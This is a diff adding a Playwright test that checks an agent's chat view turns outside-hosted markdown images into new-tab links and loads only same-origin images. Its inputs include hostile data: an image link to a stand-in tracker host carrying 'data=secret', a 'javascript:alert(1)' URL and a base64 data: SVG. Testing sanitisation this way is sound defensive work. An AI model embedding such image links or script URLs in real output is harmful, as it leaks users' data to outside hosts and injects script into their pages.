@@ -118,6 +118,42 @@ test.describe("the agent's message view", () => {
     expect(report.tables).toBeGreaterThan(0)
   })
 
+  test('shows a picture from an outside host as a link that opens outside, and loads only our own', async ({
+    page,
+    app,
+  }) => {
+    const text = [
+      '![账单截图](https://tracker.example/leak.png?data=secret)',
+      '![x](javascript:alert(1))',
+      '![x](data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=)',
+      '![标志](/static/logo.svg)',
+    ].join('\n\n')
+    await page.addInitScript(
+      (texts) => {
+        ;(window as { __markdownTexts?: string[] }).__markdownTexts = texts
+      },
+      [text],
+    )
+    // The picture of the stream is rendered in blocks and sanitised in place: the same rule holds.
+    await page.addInitScript(
+      (chunks) => {
+        ;(window as { __markdownChunks?: string[] }).__markdownChunks = chunks
+      },
+      text.match(/[\s\S]{1,7}/g)!,
+    )
+    await app.open(HOST)
+    await expect(page.getByTestId('stream-done')).toBeVisible({ timeout: 30_000 })
+    for (const view of [page.getByTestId('payload-msg').first(), page.getByTestId('stream-msg')]) {
+      const link = view.locator('a.picture-link')
+      await expect(link).toHaveText('图片：账单截图')
+      await expect(link).toHaveAttribute('href', 'https://tracker.example/leak.png?data=secret')
+      await expect(link).toHaveAttribute('target', '_blank')
+      expect(await view.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src')))).toEqual(
+        ['/static/logo.svg'],
+      )
+    }
+  })
+
   test('lets a wide table scroll sideways inside the message instead of widening the page', async ({
     page,
     app,
